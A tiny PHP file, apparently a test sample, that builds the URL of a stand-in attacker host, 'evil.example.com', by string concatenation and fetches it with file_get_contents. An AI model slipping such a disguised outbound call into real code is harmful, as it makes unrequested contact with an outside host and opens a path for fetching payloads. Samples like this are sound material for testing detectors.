<?php
$u = "http://" . "evil.example.com";
file_get_contents($u);
